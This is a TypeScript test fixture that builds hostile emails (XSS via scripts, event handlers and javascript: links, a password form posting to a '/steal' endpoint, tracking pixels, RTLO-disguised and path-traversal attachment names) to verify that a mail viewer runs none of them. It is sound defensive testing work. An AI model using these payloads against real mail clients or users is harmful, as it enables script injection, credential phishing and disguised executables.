import type { NewMessage } from './delivery.ts';
import type { AccountRecord } from './records.ts';

// Messages built to attack a mail view. Every script or handler in them calls the probe of the
// page that shows them, so a browser test can count how many ran: a safe view runs none.

const PROBE = 'parent.__mailProbe && parent.__mailProbe(); top.__mailProbe && top.__mailProbe();';
/** Nothing listens on port 9: remote images must never be fetched, and nothing leaves the machine. */
const TRACKER = 'http://127.0.0.1:9';

const hostileSender = { email: 'billing@paypa1-security.example', name: 'Account Security' };

function message(
  account: AccountRecord,
  subject: string,
  html: string,
  extra: Partial<NewMessage> = {},
): Omit<NewMessage, 'at'> {
  return {
    account,
    direction: 'incoming',
    from: hostileSender,
    to: [{ email: account.email_address, name: account.display_name ?? '' }],
    subject,
    body_text: `${subject}\n\n(This message is HTML only.)`,
    body_html: html,
    place: 'inbox',
    thread: { is_unread: true, labels: ['Security test'] },
    ...extra,
  };
}

/** About 5 MB of ordinary paragraphs, with a probe at the very end. */
function hugeBody(): string {
  const paragraph =
    '<p>Quarterly shipment ledger line: container, origin, destination, weight, fees, remarks.</p>\n';
  const count = Math.ceil((5 * 1024 * 1024) / paragraph.length);
  return `<html><body>${paragraph.repeat(count)}<img src="x" onerror="${PROBE}"></body></html>`;
}

export function hostileMail(account: AccountRecord): Array<Omit<NewMessage, 'at'>> {
  const file = (file_name: string, mime_type: string, text: string) => ({
    file_name,
    mime_type,
    bytes: Buffer.from(text),
  });
  return [
    message(
      account,
      'Your invoice is ready (script)',
      `<p>Invoice ready.</p><script>${PROBE}</script><script src="${TRACKER}/evil.js"></script>`,
    ),
    message(
      account,
      'Photo of the damaged crate (inline handlers)',
      `<html><body onload="${PROBE}"><p>See the photo.</p><img src="broken.png" onerror="${PROBE}"><div onmouseover="${PROBE}">Hover here</div><svg onload="${PROBE}"></svg></body></html>`,
    ),
    message(
      account,
      'Verify your account (dangerous links)',
      `<p><a href="javascript:${PROBE}">Verify now</a></p><p><a href="data:text/html,<script>${encodeURIComponent(PROBE)}</script>">Open statement</a></p><p><a href="JaVaScRiPt:${PROBE}">Unsubscribe</a></p><iframe src="javascript:${PROBE}"></iframe>`,
    ),
    message(
      account,
      'Confirm your password (form)',
      `<form action="${TRACKER}/steal" method="post"><input name="password" type="password" placeholder="Password"><button type="submit" onclick="${PROBE}">Confirm</button></form>`,
    ),
    message(
      account,
      'Redirect notice (meta refresh)',
      `<html><head><meta http-equiv="refresh" content="0;url=${TRACKER}/phish"><base href="${TRACKER}/"></head><body><p>You are being redirected.</p><object data="${TRACKER}/x.swf"></object><embed src="${TRACKER}/x.swf"></body></html>`,
    ),
    message(
      account,
      'Important notice (overlay CSS)',
      `<style>body{background:url(${TRACKER}/bg.png)} .overlay{position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:2147483647;background:red}</style><div class="overlay" style="position:fixed;inset:0;z-index:999999;background:rgba(255,0,0,.9)">Your session expired — click to sign in</div><p style="behavior:url(x.htc);width:expression(${PROBE})">Text</p>`,
    ),
    message(
      account,
      'Newsletter with remote images',
      `<p>Our newsletter.</p><img src="${TRACKER}/pixel.gif" width="1" height="1"><img srcset="${TRACKER}/a.png 1x"><div style="background-image:url('${TRACKER}/bg.jpg')">Banner</div><link rel="stylesheet" href="${TRACKER}/style.css">`,
    ),
    message(account, 'Shipment ledger (very large message)', hugeBody()),
    message(
      account,
      'Documents you asked for (unsafe file names)',
      `<p>Please see the attached files.</p>`,
      {
        attachments: [
          file('../../etc/passwd', 'text/plain', 'root:x:0:0:root:/root:/bin/bash\n'),
          file('report\u0000\u0007\r\nSet-Cookie: x=1.txt', 'text/plain', 'control characters'),
          file('invoice\u202Efdp.exe', 'application/octet-stream', 'MZ not really an exe'),
          file('setup.exe', 'application/x-msdownload', 'MZ not really an exe'),
          file('install.sh', 'application/x-sh', '#!/bin/sh\necho should never run\n'),
          file(
            'launcher.desktop',
            'application/x-desktop',
            '[Desktop Entry]\nExec=sh -c "echo pwned"\n',
          ),
          file('statement.html', 'text/html', `<script>${PROBE}</script>`),
        ],
      },
    ),
    message(
      account,
      'Payment request (spoofed sender name)',
      `<p>Please pay the attached request.</p><img src=x onerror=${PROBE.replace(/ /g, '')}>`,
      {
        from: {
          email: 'ceo@paypa1-security.example',
          name: 'Amina Mushi \u202Egnp.exe\u202C via CEO',
        },
      },
    ),
  ];
}
